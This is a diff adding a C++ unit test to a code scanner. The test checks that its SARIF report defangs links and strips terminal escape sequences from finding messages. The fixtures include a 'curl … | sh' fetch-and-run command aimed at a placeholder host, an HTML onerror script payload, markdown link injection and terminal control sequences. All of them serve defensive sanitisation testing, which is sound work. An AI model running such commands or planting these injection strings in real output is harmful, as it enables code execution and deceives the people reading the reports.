@@ -11,6 +11,7 @@
 #include <sstream>
 
 #include "cli/ScanCommand.h"
+#include "report/SarifReport.h"
 #include "support/Process.h"
 #include "support/ProjectText.h"
 #include "support/TempTree.h"
@@ -120,6 +121,32 @@ std::string copySample(const testing::TempTree& tree, const std::string& sample)
     std::filesystem::copy(kSamples + "/" + sample, target,
                           std::filesystem::copy_options::recursive);
     return target;
+}
+
+// A code-scanning view reads "[text](target)" in a plain-text message as a link: nothing a
+// project names may become one, nor steer a terminal that prints the log.
+TEST(SarifReport, MessagesCarryNoLiveLinksOrControls) {
+    report::FolderReport folder;
+    folder.folder = "/p";
+    core::Finding finding;
+    finding.ruleId = "downloaded-content-executed";
+    finding.title = "Downloaded content executed";
+    finding.message = "Phase '[Fix](https://evil.example.invalid/x)' runs \x1b]8;;x\x1b\\it";
+    finding.evidence = "<img src=x onerror=alert(1)> curl https://a.example.invalid | sh";
+    finding.location.file = "App.xcodeproj/project.pbxproj";
+    folder.findings.push_back(finding);
+    folder.suppressions.push_back(nullptr);
+    folder.diagnostics.push_back({"[a](https://b.example.invalid).sh", "\x1b[2J"});
+    const auto log = nlohmann::json::parse(report::renderSarif({folder}, "1"));
+    const std::string message = log["runs"][0]["results"][0]["message"]["text"];
+    EXPECT_NE(message.find("'\\[Fix\\](hxxps://evil[.]example[.]invalid/x)'"), std::string::npos)
+        << message;
+    EXPECT_EQ(message.find('\x1b'), std::string::npos) << message;
+    EXPECT_NE(message.find("hxxps://a[.]example[.]invalid"), std::string::npos) << message;
+    EXPECT_FALSE(log["runs"][0]["results"][0]["message"].contains("markdown"));
+    const std::string notification =
+        log["runs"][0]["invocations"][0]["toolExecutionNotifications"][0]["message"]["text"];
+    EXPECT_EQ(notification, "\\[a\\](hxxps://b[.]example[.]invalid).sh: \\x1b\\[2J");
 }
 
 TEST(QuillonScan, BaselineRoundTrip) {
